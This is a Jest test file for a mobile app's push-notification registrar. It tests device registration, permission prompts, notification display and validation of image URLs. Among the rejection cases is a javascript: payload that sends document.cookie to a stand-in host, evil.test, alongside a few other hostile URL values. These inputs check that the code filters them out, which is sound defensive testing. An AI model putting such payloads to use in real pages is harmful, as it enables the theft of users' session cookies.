import { setLogSink } from '@/core/log';
import { push as openScene } from '@/core/navigation';
import { initialUser, setUser, store } from '@/core/store';
import { fakeAlert, fakeKv, fakePush, fakeToast } from '@/testing/fakes';
import { envelope, fakeHttp } from '@/testing/http';

import { forgetStartingNotification, handleNotif, NOTIFICATION_CHANNEL, notificationImage, openPushRegistrar } from './push';

// Jest lifts this call above the imports, so push.ts receives the mock when it loads.
jest.mock('@/core/navigation', () => ({ push: jest.fn() }));
const opened = openScene as jest.Mock;

/**
 * The registrar works inside an async function whose promise nobody receives, so a test has
 * nothing to await. Ten turns of setImmediate let the chained promise callbacks run out before
 * anything is checked.
 */
const settle = async () => {
  for (let i = 0; i < 10; i++) await new Promise((r) => setImmediate(r));
};

/** Opens and closes the registrar once, as one opening of the main container. */
async function openOnce() {
  const close = openPushRegistrar();
  await settle();
  // The closing step is handed back uncalled, so listeners stay on until the test calls it; (await
  // openOnce())() closes at once.
  return close;
}

let logged: string[];
beforeEach(() => {
  logged = [];
  setLogSink((line) => logged.push(line));
  opened.mockClear();
  // The flag lives in the push module, so without this reset one test's opening would keep a later
  // one from seeing its starting notification.
  forgetStartingNotification();
  store.dispatch(setUser(initialUser));
});

describe('the notification channel', () => {
  it('is created once on Android and remembered across starts', async () => {
    fakeHttp().on('/user/registerDevice', envelope(true));
    (await openOnce())();
    // The second opening reads the stored 'true' and returns before creating, which is why one
    // channel is expected.
    (await openOnce())();
    expect(fakePush.channels).toEqual([NOTIFICATION_CHANNEL]);
    expect(NOTIFICATION_CHANNEL).toEqual({ id: 'default', name: 'Default', importance: 'max', description: 'Borzanel Notification Channel' });
    expect(fakeKv.data.get('androidChannel')).toBe('true');
  });

  it('is not made on iOS, nor recorded as made when creating it fails', async () => {
    fakePush.platform = 'ios';
    await openOnce();
    expect(fakePush.channels).toEqual([]);
    fakePush.platform = 'android';
    // The rejection is caught and logged by attempt, which yields undefined, so the key is not
    // stored and a later opening can try again.
    jest.spyOn(fakePush, 'createChannel').mockRejectedValueOnce(new Error('no channel'));
    await openOnce();
    expect(fakeKv.data.has('androidChannel')).toBe(false);
    expect(logged.join('\n')).toContain('create channel');
  });
});

describe('permission and registration', () => {
  // An existing permission goes straight to registration with no question asked. Otherwise one
  // question is put, and its answer decides between one request and a logged refusal.
  it.each([
    { permitted: true, grants: false, asked: 0, registered: 1 },
    { permitted: false, grants: true, asked: 1, registered: 1 },
    { permitted: false, grants: false, asked: 1, registered: 0 },
  ])('permitted $permitted, answer $grants: asked $asked, registered $registered', async ({ permitted, grants, asked, registered }) => {
    fakePush.permitted = permitted;
    fakePush.grantsOnRequest = grants;
    const http = fakeHttp().on('/user/registerDevice', envelope(true));
    await openOnce();
    expect(fakePush.requests).toBe(asked);
    expect(http.calls).toHaveLength(registered);
    expect(logged.some((l) => l.includes('refused'))).toBe(registered === 0);
  });

  // The header is compared with undefined for a guest, so even an empty token header would fail
  // the test.
  it.each([
    { who: 'a guest', token: null, header: undefined },
    { who: 'a signed-in user', token: 'secret-api-token-1', header: 'secret-api-token-1' },
  ])('sends the device record, with the token header only for a signed-in user ($who)', async ({ token, header }) => {
    fakePush.permitted = true;
    store.dispatch(setUser({ ...initialUser, apiToken: token }));
    const http = fakeHttp().on('/user/registerDevice', envelope(true));
    await openOnce();
    expect(http.calls).toHaveLength(1);
    const [call] = http.calls;
    expect(call.method).toBe('POST');
    expect(call.headers.token).toBe(header);
    // deviceBrand is the brand and the model joined by a space.
    expect(JSON.parse(String(call.body))).toEqual({ device_id: 'dev-1', osType: 'android', osVersion: '14', deviceBrand: 'Nokia G21', reg_id: 'push-reg-token' });
  });

  it('registers nothing without a registration token', async () => {
    fakePush.permitted = true;
    fakePush.token = null;
    // No reply is scripted, yet a stray request would still be counted, because fakeHttp records a
    // call before it looks for a route.
    const http = fakeHttp();
    await openOnce();
    expect(http.calls).toHaveLength(0);
  });

  it('logs a failed registration and goes on listening, showing the user nothing', async () => {
    fakePush.permitted = true;
    fakeHttp().on('/user/registerDevice', new Error('socket hang up'));
    await openOnce();
    // Exactly one line is expected: the failure is logged by request() and not a second time by
    // the registrar.
    expect(logged.filter((l) => l.includes('/user/registerDevice'))).toHaveLength(1);
    expect(logged.join('\n')).not.toContain('push-reg-token');
    expect(fakeAlert.shown).toEqual([]);
    expect(fakeToast.shown).toEqual([]);
    expect(fakePush.taps.size).toBe(1);
  });
});

describe('notifications', () => {
  beforeEach(() => {
    // Opening the registrar may also register the device, so that request needs a reply even where
    // a test looks at something else.
    fakeHttp().on('/user/registerDevice', envelope(true));
  });

  it('shows one arriving in front with the channel, icon, colour and its picture, and stops listening on close', async () => {
    const close = await openOnce();
    const data = { type: 'other', value: '', image: 'https://site.test/a.jpg' };
    fakePush.foreground.forEach((l) => l({ identifier: 'n1', title: 'عنوان', body: 'متن', data }));
    await settle();
    expect(fakePush.displayed).toEqual([
      {
        notice: { identifier: 'n1', title: 'عنوان', body: 'متن', data },
        look: { channelId: 'default', smallIcon: 'ic_notification', color: '#013a79', image: 'https://site.test/a.jpg' },
      },
    ]);
    // This zero comes from opening the registrar; showing a notification sets the badge again only
    // on iOS.
    expect(fakePush.badges).toEqual([0]);
    close();
    expect(fakePush.foreground.size + fakePush.taps.size).toBe(0);
  });

  it('shows one whose picture has another scheme without it, logging only the scheme', async () => {
    await openOnce();
    const data = { type: 'other', value: '', image: 'javascript:fetch("//evil.test/?c="+document.cookie)' };
    fakePush.foreground.forEach((l) => l({ identifier: 'n2', title: 'عنوان', body: 'متن', data }));
    await settle();
    expect(fakePush.displayed).toEqual([{ notice: { identifier: 'n2', title: 'عنوان', body: 'متن', data }, look: { channelId: 'default', smallIcon: 'ic_notification', color: '#013a79' } }]);
    const line = logged.find((l) => l.includes('notification picture'));
    expect(line).toContain('javascript:');
    expect(logged.join('\n')).not.toContain('evil.test');
  });

  it.each<[unknown, string | undefined]>([
    ['https://site.test/a.jpg', 'https://site.test/a.jpg'],
    [' https://site.test/a.jpg ', 'https://site.test/a.jpg'],
    ['http://site.test/a.jpg', undefined],
    ['http://127.0.0.1:4780/media/a.jpg', 'http://127.0.0.1:4780/media/a.jpg'],
    ['http://localhost/a.jpg', 'http://localhost/a.jpg'],
    ['http://127.0.0.1.evil.test/a.jpg', undefined],
    ['file:///data/user/0/app/secret.jpg', undefined],
    ['content://media/external/images/1', undefined],
    ['data:image/png;base64,AAAA', undefined],
    ['javascript:alert(1)', undefined],
    ['/media/a.jpg', undefined],
    ['', undefined],
    [42, undefined],
  ])('picture %p: %p', (raw, image) => {
    expect(notificationImage(raw)).toBe(image);
  });

  const product = { id: 7, title: 'دوره', image: '', price: '1000', regular_price: '1000', sale_price: '' };
  // The last column is the expected openScene call, or null for no call. The value '{"id":"7"}' is
  // parsed and its id becomes the number 7, while '{id: 12' fails to parse and opens nothing.
  it.each([
    ['product', { type: 'product', value: JSON.stringify(product) }, ['product', { product }]],
    ['product with its id only', { type: 'product', value: '{"id":"7"}' }, ['product', { product: { id: 7 } }]],
    ['post', { type: 'post', value: '{"id":12,"title":"مقاله تازه"}' }, ['post', { id: 12, title: 'مقاله تازه' }]],
    ['post without a title', { type: 'post', value: '{"id":12}' }, ['post', { id: 12, title: '' }]],
    ['another type', { type: 'news', value: '{"id":1}' }, null],
    ['unreadable value', { type: 'post', value: '{id: 12' }, null],
    ['value that is not a record', { type: 'product', value: '[1,2]' }, null],
    ['missing id', { type: 'product', value: '{"title":"بی شناسه"}' }, null],
    ['no data at all', null, null],
  ])('a tapped %s', (_name, data, expected) => {
    handleNotif(data);
    expect(opened.mock.calls).toEqual(expected ? [expected] : []);
  });

  it('opens the starting notification once a run, though the container opens again after a sign-in', async () => {
    fakePush.starting = { type: 'post', value: '{"id":3,"title":"خبر"}' };
    // This opening sets the flag before asking for the starting notification, so the next one
    // returns before asking.
    (await openOnce())();
    await openOnce();
    expect(opened.mock.calls).toEqual([['post', { id: 3, title: 'خبر' }]]);
  });

  it('opens a tap while the app runs', async () => {
    await openOnce();
    fakePush.taps.forEach((l) => l({ type: 'post', value: '{"id":4,"title":"تازه"}' }));
    expect(opened.mock.calls).toEqual([['post', { id: 4, title: 'تازه' }]]);
  });
});
